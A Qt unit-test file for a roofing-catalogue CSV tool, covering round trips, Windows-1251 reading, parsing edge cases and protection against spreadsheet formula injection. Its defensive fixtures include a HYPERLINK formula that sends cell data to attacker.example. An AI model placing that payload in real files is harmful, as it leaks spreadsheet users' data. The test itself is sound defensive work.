// The CSV round trip: export, import and export again give the same bytes,
// and the imported catalogue answers every request as the original does;
// what Russian office suites save (Windows-1251) reads as the same table,
// and no cell opens as a formula in a spreadsheet.

#include "search/criteria_selection.h"
#include "search/search.h"
#include "tests/support/program_run.h"
#include "tools/spreadsheet/spreadsheet_text.h"
#include "tools/zirs-catalogue/catalogue_csv.h"
#include "tools/zirs-catalogue/catalogue_writer.h"

#include <QFile>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QtTest>

namespace {

// Stops the whole test binary when the catalogue cannot be read, since no later step can go on
// without a table.
TCatalogueTable ReadTable(const QString& path) {
    auto read = ReadCatalogueTable(path);
    if (!std::holds_alternative<TCatalogueTable>(read))
        qFatal("catalogue not read");
    return std::get<TCatalogueTable>(read);
}

// Same as ReadTable, but for CSV, and it prints the reader's error text before stopping.
TCatalogueTable FromCsv(const QByteArray& bytes) {
    auto table = CatalogueFromCsv(bytes);
    if (const auto* error = std::get_if<TCsvError>(&table))
        qFatal("CSV refused: %s", qPrintable(error->Text));
    return std::get<TCatalogueTable>(table);
}

// A spread of requests over the bounds, the conditions and all groups.
QList<SearchInputs> Requests() {
    // 4 slopes × 3 wears × 3 temperatures × 8 condition sets give 288 requests, and the counter n
    // varies the rest: for n = 3, volume "1000", cost "900" and the full group; for n = 4, volume
    // "100", cost "3000" and the special group with subject preset 2.
    QList<SearchInputs> requests;
    // "2,5" gives the slope with a decimal comma, as a user types it.
    const QStringList slopes = {"0", "2,5", "10", "25"};
    const QStringList wears = {"10", "45", "80"};
    const QStringList temperatures = {"-25", "5", "20"};
    int n = 0;
    for (const QString& slope : slopes)
        for (const QString& wear : wears)
            for (const QString& temperature : temperatures)
                for (int conditions = 0; conditions < 8; ++conditions) {
                    SearchInputs in;
                    in.SlopeText = slope;
                    in.RepairVolumeText = n % 2 ? "1000" : "100";
                    in.RoofThicknessText = "20";
                    in.MaxCostText = n % 3 ? "3000" : "900";
                    in.AirTemperatureText = temperature;
                    in.WearText = wear;
                    // The three condition bits run through all eight combinations; conditions = 5
                    // allows open fire and gives power access but forbids weighting.
                    in.OpenFireAllowed = conditions & 1;
                    in.WeightingAllowed = conditions & 2;
                    in.PowerSupplyAccess = conditions & 4;
                    // The group and, on even requests, a subject preset are applied to a window
                    // state first, and its subject and ticks are then copied into the request.
                    TCriteriaWindowState window;
                    ApplyCriteriaGroup(n % 2 ? FullGroup : SpecialGroup, window);
                    if (n % 2 == 0)
                        ApplySubjectPreset(n / 2 % 3, window);
                    in.CriteriaGroup = n % 2 ? FullGroup : SpecialGroup;
                    in.Subject = window.Subject;
                    in.InternalTicks = window.InternalTicks;
                    in.ExternalTicks = window.ExternalTicks;
                    requests << in;
                    ++n;
                }
    return requests;
}

// Flattens an outcome into one string: kind, text and, for a result, the counts and each ranked
// name with its criterion text, so two outcomes compare equal only with the same ranking in the
// same order.
QString Describe(const SearchOutcome& outcome, const SearchState& state) {
    QString text = QString::number(int(outcome.Kind)) + outcome.Text;
    if (outcome.Kind == SearchOutcomeKind::Result) {
        // Result is read only when the outcome kind says a result exists.
        const TSearchResult& r = *state.Result;
        text += QStringLiteral("|%1|%2|%3|%4|")
                    .arg(int(r.Kind))
                    .arg(r.AdmissibleCount)
                    .arg(r.RejectedCount)
                    .arg(r.CatalogueCount);
        for (const auto& place : r.Ranked)
            text += QString::fromStdString(place.Name + "/" + place.CriterionText + ";");
    }
    return text;
}

} // namespace

class CatalogueCsvTest : public QObject {
    Q_OBJECT
private slots:
    void roundTripKeepsBytesAndResults();
    void fieldsAndTypes_data();
    void fieldsAndTypes();
    void malformedFiles_data();
    void malformedFiles();
    void numbers_data();
    void numbers();
    void windows1251AsOfficeSuitesSaveIt();
    void calcSavedCatalogueReadsBack();
    void calcKeepsTheOptionalColumns();
    void formulasNeverReachASpreadsheet_data();
    void formulasNeverReachASpreadsheet();
    void importRefusesFaultyCatalogue();
    void replaceKeepsBackup();

private:
    QTemporaryDir m_dir;
};

void CatalogueCsvTest::roundTripKeepsBytesAndResults() {
    const QByteArray first = CatalogueCsv(ReadTable(ZIRS_BUILT_CATALOGUE));
    // The export starts with the UTF-8 byte order mark and quotes header names, with ';' between
    // fields.
    QVERIFY(first.startsWith("\xEF\xBB\xBF\"Варианты технологии\";\"Состав процеcса\";"));
    const QString text = QString::fromUtf8(first);
    // Decimal numbers are written with a comma and never with a point.
    QVERIFY(text.contains(QRegularExpression(";\\d+,\\d+;")));
    QVERIFY(!text.contains(QRegularExpression(";-?\\d+\\.\\d+;")));

    const QString copy = m_dir.filePath("copy.mdb");
    // Installing with replace false, into a path that does not exist yet.
    const TInstallOutcome installed = InstallCatalogue(FromCsv(first), copy, false);
    QVERIFY2(installed.Installed, qPrintable(installed.Error));
    // Export, import and export again give the same bytes.
    QCOMPARE(CatalogueCsv(ReadTable(copy)), first);

    // Each search gets its own copy of the inputs and its own state, so nothing one run leaves
    // behind can reach the other.
    for (SearchInputs in : Requests()) {
        SearchInputs again = in;
        SearchState original, imported;
        const SearchOutcome a = RunSearch(in, ZIRS_BUILT_CATALOGUE, original);
        const SearchOutcome b = RunSearch(again, copy, imported);
        QCOMPARE(Describe(b, imported), Describe(a, original));
    }
}

// The header names a text column and a decimal column the schema knows, and one it does not, whose
// declared type stays empty.
void CatalogueCsvTest::fieldsAndTypes_data() {
    QTest::addColumn<QByteArray>("csv");
    QTest::addColumn<QVariantList>("cells");
    // Names of our own text and number columns and one the catalogue does not know.
    const QByteArray header = "\"Варианты технологии\";\"Минуклон\";\"Заметки\"\r\n";
    // "2,5" becomes the double 2.5 and the quoted "x" stays text.
    QTest::newRow("plain") << header + "\"Ремонт\";2,5;\"x\"\r\n"
                           << QVariantList{"Ремонт", 2.5, "x"};
    // A whole number becomes qint64, in the unknown column too.
    QTest::newRow("point and integer") << header + "\"Р\";3;7\r\n" << QVariantList{"Р", 3LL, 7LL};
    // A decimal point is also accepted on reading; a quoted empty field is an empty string, not a
    // null.
    QTest::newRow("decimal point") << header + "\"Р\";0.45;\"\"\r\n" << QVariantList{"Р", 0.45, ""};
    // Unquoted empty fields are null in every column.
    QTest::newRow("empty cells") << header + ";;\r\n"
                                 << QVariantList{QVariant(), QVariant(), QVariant()};
    // Inside quotes the separator and the line break are kept and "" becomes one quote; the quoted
    // "5" stays text, while the bare 1 in the number column becomes an integer.
    QTest::newRow("separator quote and break inside")
        << header + "\"a;b \"\"c\"\"\r\nd\";1;\"5\"\r\n"
        << QVariantList{"a;b \"c\"\r\nd", 1LL, "5"};
    // The same with no mark, LF line ends and no break after the last record; the bare 7 in the
    // text column stays the text "7".
    QTest::newRow("no BOM, LF, no last break")
        << QByteArray(header).replace("\r\n", "\n") + "7;8;9" << QVariantList{"7", 8LL, 9LL};
    // A number column keeps text it cannot read as a number, blank and all.
    QTest::newRow("text left in number column") << header + "\"Р\";\"1 200\";x\r\n"
                                                << QVariantList{"Р", "1 200", "x"};
    // A quote inside an unquoted field is taken as a plain character.
    QTest::newRow("quote inside a plain field") << header + "5\" wide;1;x\"\r\n"
                                                << QVariantList{"5\" wide", 1LL, "x\""};
    // Bare CR line ends are read as record breaks as well.
    QTest::newRow("CR line ends") << QByteArray(header).replace("\r\n", "\r") + "\"Р\";3;7\r"
                                  << QVariantList{"Р", 3LL, 7LL};
}

// Null-ness and type are compared apart from the value, since QVariant equality alone may take 3LL
// and 3.0 for the same value.
void CatalogueCsvTest::fieldsAndTypes() {
    QFETCH(QByteArray, csv);
    QFETCH(QVariantList, cells);
    const TCatalogueTable table = FromCsv(csv);
    QCOMPARE(table.Columns, (QStringList{"Варианты технологии", "Минуклон", "Заметки"}));
    // Declared types come from the schema for known columns and stay empty for the unknown one.
    QCOMPARE(table.DeclaredTypes, (QStringList{"VARCHAR(200)", "DECIMAL(3,1)", ""}));
    QCOMPARE(table.Rows.size(), std::size_t(1));
    for (int c = 0; c < cells.size(); ++c) {
        const QVariant& got = table.Rows[0][std::size_t(c)];
        QCOMPARE(got.isNull(), cells[c].isNull());
        QCOMPARE(got.typeId(), cells[c].typeId());
        QCOMPARE(got, cells[c]);
    }
}

// Each malformed input must be refused, with an error that contains the given phrase.
void CatalogueCsvTest::malformedFiles_data() {
    QTest::addColumn<QByteArray>("csv");
    QTest::addColumn<QString>("message");
    // Only a byte order mark and nothing after it: not even a header.
    QTest::newRow("empty") << QByteArray("\xEF\xBB\xBF") << "нет даже строки заголовка";
    // The second record, counting the header as the first, has one field where the header has two.
    QTest::newRow("short record") << QByteArray("a;b\r\n1\r\n") << "запись 2: полей 1";
    QTest::newRow("open quote") << QByteArray("a;b\r\n\"1;2\r\n") << "внутри поля в кавычках";
    QTest::newRow("text after quote")
        << QByteArray("a\r\n\"x\"y\r\n") << "после закрывающей кавычки";
    QTest::newRow("duplicate column") << QByteArray("a;a\r\n") << "«a» в заголовке дважды";
    QTest::newRow("empty column name") << QByteArray("a;;b\r\n") << "пустое имя столбца";
    // UTF-16 is refused by name both with its FF FE mark and without it.
    QTest::newRow("UTF-16 with its mark")
        << QByteArray("\xFF\xFE\x22\x00\x61\x00\x22\x00\r\x00\n\x00", 12) << "UTF-16";
    QTest::newRow("UTF-16 without a mark")
        << QByteArray("\x22\x00\x61\x00\x22\x00\r\x00\n\x00", 10) << "UTF-16";
}

void CatalogueCsvTest::malformedFiles() {
    QFETCH(QByteArray, csv);
    QFETCH(QString, message);
    auto table = CatalogueFromCsv(csv);
    QVERIFY(std::holds_alternative<TCsvError>(table));
    QVERIFY2(std::get<TCsvError>(table).Text.contains(message),
             qPrintable(std::get<TCsvError>(table).Text));
}

// Whole numbers become qint64, others double; anything the reader does not take gives an invalid
// QVariant.
void CatalogueCsvTest::numbers_data() {
    QTest::addColumn<QString>("text");
    QTest::addColumn<QVariant>("number");
    QTest::newRow("integer") << "-12" << QVariant(qint64(-12));
    QTest::newRow("comma") << "350,5" << QVariant(350.5);
    // The exponent form is read with the decimal comma too.
    QTest::newRow("exponent") << "1,5E+300" << QVariant(1.5e300);
    // 2^63 is one past the largest qint64, so it falls back to a double.
    QTest::newRow("beyond 64 bits") << "9223372036854775808" << QVariant(9223372036854775808.0);
    // Checks that the text "0,1" turns into the same double as the literal 0.1.
    QTest::newRow("shortest digits of 0.1") << "0,1" << QVariant(0.1);
    QTest::newRow("blank inside") << "1 200" << QVariant();
    QTest::newRow("infinity") << "inf" << QVariant();
    QTest::newRow("two separators") << "1,2,3" << QVariant();
    QTest::newRow("sign alone") << "-" << QVariant();
    // A leading plus is refused, though a minus is taken.
    QTest::newRow("plus") << "+5" << QVariant();
    // Past the range of a double the result is invalid rather than infinity.
    QTest::newRow("overflow") << "1e400" << QVariant();
}

// Validity is compared first; type and value only when a number is expected.
void CatalogueCsvTest::numbers() {
    QFETCH(QString, text);
    QFETCH(QVariant, number);
    const QVariant got = NumberFromText(text);
    QCOMPARE(got.isValid(), number.isValid());
    if (number.isValid()) {
        QCOMPARE(got.typeId(), number.typeId());
        QCOMPARE(got, number);
    }
}

void CatalogueCsvTest::windows1251AsOfficeSuitesSaveIt() {
    // The whole catalogue as Calc or Excel saves it in Windows-1251 (made
    // here by glibc's iconv) reads as the same table as its UTF-8 export.
    const QString iconv = QStandardPaths::findExecutable("iconv");
    // The Windows-1251 copy is made by an external iconv, so the test is skipped where none is
    // found.
    if (iconv.isEmpty())
        QSKIP("iconv (glibc) is not installed");
    const QByteArray utf8 = CatalogueCsv(ReadTable(ZIRS_BUILT_CATALOGUE));
    const ProgramRun converted =
        RunProgram(iconv, {"-f", "UTF-8", "-t", "CP1251"}, utf8.mid(3)); // no mark in 1251
    QCOMPARE(converted.ExitCode, 0);
    // The converted bytes must not be valid UTF-8, so the reader has to take its Windows-1251 path
    // to read them.
    QVERIFY(!IsValidUtf8(converted.Out));
    QCOMPARE(CatalogueCsv(FromCsv(converted.Out)), utf8);
}

void CatalogueCsvTest::calcSavedCatalogueReadsBack() {
    // catalogue-calc-windows-1251.csv: this table exported by zirs-catalogue,
    // opened in LibreOffice Calc 7.4 in a Russian locale and saved as "Text
    // CSV" with ';' in Windows-1251 (soffice --headless --convert-to
    // 'csv:Text - txt - csv (StarCalc):59,34,34'). Calc keeps the guards,
    // quoting only the fields that need it, and the table reads back whole.
    TCatalogueTable table;
    // The table the saved file was made from; the saved file must read back to exactly these
    // cells.
    table.Columns =
        QStringList{"Варианты технологии", "Состав процеcса", "Уклон", "Стоимость", "Минуклон"};
    table.DeclaredTypes =
        QStringList{"VARCHAR(200)", "TEXT", "SMALLINT", "DECIMAL(19,4)", "DECIMAL(3,1)"};
    // The text cells start with '=', '@' or '-' and were written with guards; numbers keep their
    // types, so 1200 and 0 read as integers and 350.5 as a double.
    table.Rows = {
        {QString("=HYPERLINK(\"http://attacker.example/?\"&A1;\"Нажмите\")"),
         QString("Очистка; огрунтовка \"праймером\""), 10LL, 350.5, 2.5},
        {QString("@SUM(1+1)"), QString("Ремонт вздутий"), 25LL, 1200LL, 0LL},
        {QString("-2+3"), QString("Ёмкость, слой 2"), 5LL, 99.25, 0.5},
    };
    QFile saved(QStringLiteral(ZIRS_CATALOGUE_TEST_DATA "/catalogue-calc-windows-1251.csv"));
    QVERIFY(saved.open(QIODevice::ReadOnly));
    const TCatalogueTable read = FromCsv(saved.readAll());
    QCOMPARE(read.Columns, table.Columns);
    QCOMPARE(read.Rows.size(), table.Rows.size());
    for (std::size_t r = 0; r < table.Rows.size(); ++r)
        for (std::size_t c = 0; c < table.Rows[r].size(); ++c)
            QCOMPARE(read.Rows[r][c], table.Rows[r][c]);
    // Reading the spreadsheet's file and exporting it again gives the same bytes as exporting the
    // table directly.
    QCOMPARE(CatalogueCsv(read), CatalogueCsv(table));
}

void CatalogueCsvTest::calcKeepsTheOptionalColumns() {
    // catalogue-calc-optional-columns.csv: a catalogue with the optional
    // service life (whole, fractional, empty) and price level, made by the
    // sqlite3 shell, exported by zirs-catalogue, opened in LibreOffice Calc
    // 7.4 (Russian) and saved as "Text CSV" in UTF-8 (soffice --headless
    // --convert-to 'csv:Text - txt - csv (StarCalc):59,34,76,1,,1049'): no
    // mark, bare fields, decimal points. It reads back as what was exported.
    const QByteArray exported =
        "\xEF\xBB\xBF\"Варианты технологии\";\"Стоимость\";\"Срок службы, лет\";\"Уровень цен\"\r\n"
        "\"Заплаты\";850;5;\"2025 г., Москва, с НДС 20 %\"\r\n"
        "\"Пропитка\";380,5;2,5;\"2025 г., Москва, с НДС 20 %\"\r\n"
        "\"ЭПДМ\";3800;;\r\n";
    QFile saved(QStringLiteral(ZIRS_CATALOGUE_TEST_DATA "/catalogue-calc-optional-columns.csv"));
    QVERIFY(saved.open(QIODevice::ReadOnly));
    const TCatalogueTable read = FromCsv(saved.readAll());
    // The service life reads as 2.5, as the whole number 5 and as null on the row where it is
    // empty.
    QCOMPARE(read.Rows[1][2], QVariant(2.5));
    QCOMPARE(read.Rows[0][2], QVariant(qint64(5)));
    QVERIFY(read.Rows[2][2].isNull());
    QCOMPARE(read.Rows[0][3], QVariant(QStringLiteral("2025 г., Москва, с НДС 20 %")));
    // The spreadsheet's file, with its bare fields and decimal points, exports back to the tool's
    // own bytes, and so does the tool's own file.
    QCOMPARE(CatalogueCsv(read), exported);
    QCOMPARE(CatalogueCsv(FromCsv(exported)), exported);
}

// Guarded means the cell is written with a leading apostrophe that reading takes off again.
void CatalogueCsvTest::formulasNeverReachASpreadsheet_data() {
    QTest::addColumn<QString>("name");
    QTest::addColumn<bool>("guarded"); // written with a leading apostrophe
    QTest::newRow("hyperlink") << "=HYPERLINK(\"http://attacker.example/?\"&A1;\"Нажмите\")"
                               << true;
    QTest::newRow("plus") << "+7 (495) 123-45-67" << true;
    QTest::newRow("minus") << "-слой рубероида" << true;
    QTest::newRow("at") << "@SUM(A1:A9)" << true;
    QTest::newRow("tab") << "\tотступ" << true;
    QTest::newRow("carriage return") << "\rвозврат" << true;
    // A leading apostrophe is guarded too, so taking one apostrophe off on reading gives the name
    // back; "'" is written as "''".
    QTest::newRow("an apostrophe already") << "'=уже защищено" << true;
    QTest::newRow("a lone apostrophe") << "'" << true;
    // A signed number such as "-5" or "+2,5" is written without a guard, as the expected bytes
    // show.
    QTest::newRow("a negative number") << "-5" << false;
    QTest::newRow("a signed decimal") << "+2,5" << false;
    QTest::newRow("plain") << "Ремонт кровли" << false;
    // An apostrophe that is not the first character is left alone.
    QTest::newRow("apostrophe inside") << "д'Артаньян" << false;
}

void CatalogueCsvTest::formulasNeverReachASpreadsheet() {
    QFETCH(QString, name);
    QFETCH(bool, guarded);
    TCatalogueTable table;
    table.Columns = QStringList{"Варианты технологии", "Минуклон"};
    table.DeclaredTypes = QStringList{"VARCHAR(200)", "DECIMAL(3,1)"};
    table.Rows.push_back({QVariant(name), QVariant(2.5)});
    const QByteArray csv = CatalogueCsv(table);
    // The expected cell: the optional guard, the name with each quote doubled, inside quotes, then
    // the number with a comma; "-5" gives "-5";2,5 and "'" gives "''";2,5.
    QByteArray written = (guarded ? QByteArray("'") : QByteArray()) + name.toUtf8();
    const QByteArray cell = '"' + written.replace("\"", "\"\"") + "\";2,5\r\n";
    QVERIFY2(csv.endsWith(cell), csv.constData());
    // Read back exactly: the guard comes off, and only the guard.
    const TCatalogueTable read = FromCsv(csv);
    QCOMPARE(read.Rows.at(0).at(0).toString(), name);
    QCOMPARE(CatalogueCsv(read), csv);
    // Unguarding inverts guarding for every name in the table.
    QCOMPARE(UnguardSpreadsheetCell(GuardSpreadsheetCell(name)), name);
}

void CatalogueCsvTest::importRefusesFaultyCatalogue() {
    TCatalogueTable table = ReadTable(ZIRS_BUILT_CATALOGUE);
    // Row index 5 gets 3 in the open-fire flag column, which is not a 0/1 flag.
    const int flag = table.Columns.indexOf("Огнеопасность");
    table.Rows[5][std::size_t(flag)] = QVariant(qint64(3));
    const QString target = m_dir.filePath("refused.mdb");
    const TInstallOutcome outcome = InstallCatalogue(table, target, false);
    QVERIFY(!outcome.Installed);
    QCOMPARE(outcome.Findings.size(), std::size_t(1));
    // The finding counts rows from 1, so index 5 is reported as row 6.
    QCOMPARE(outcome.Findings[0].Row, 6);
    QVERIFY(!QFileInfo::exists(target));
    // The temporary file beside the target is gone as well.
    QCOMPARE(QDir(m_dir.path()).entryList(QDir::Files | QDir::Hidden).filter("refused").size(), 0);
}

void CatalogueCsvTest::replaceKeepsBackup() {
    const QString target = m_dir.filePath("database.mdb");
    QFile::copy(ZIRS_BUILT_CATALOGUE, target);
    const QByteArray before = CatalogueCsv(ReadTable(target));
    TCatalogueTable table = ReadTable(target);
    // Dropping the last row makes the new table differ from what is on disk.
    table.Rows.pop_back();

    // Without replace the existing catalogue is refused, with a message that names --replace, and
    // its bytes stay as they were.
    const TInstallOutcome refused = InstallCatalogue(table, target, false);
    QVERIFY(!refused.Installed);
    QVERIFY(refused.Error.contains("--replace"));
    QCOMPARE(CatalogueCsv(ReadTable(target)), before);

    // With replace the new table is installed and the previous contents go to the backup path,
    // which ends in "database.mdb.bak".
    const TInstallOutcome replaced = InstallCatalogue(table, target, true);
    QVERIFY2(replaced.Installed, qPrintable(replaced.Error));
    QCOMPARE(ReadTable(target).Rows.size(), table.Rows.size());
    QCOMPARE(CatalogueCsv(ReadTable(BackupPath(target))), before);
    QVERIFY(BackupPath(target).endsWith("database.mdb.bak"));
}

QTEST_GUILESS_MAIN(CatalogueCsvTest)
#include "tst_catalogue_csv.moc"
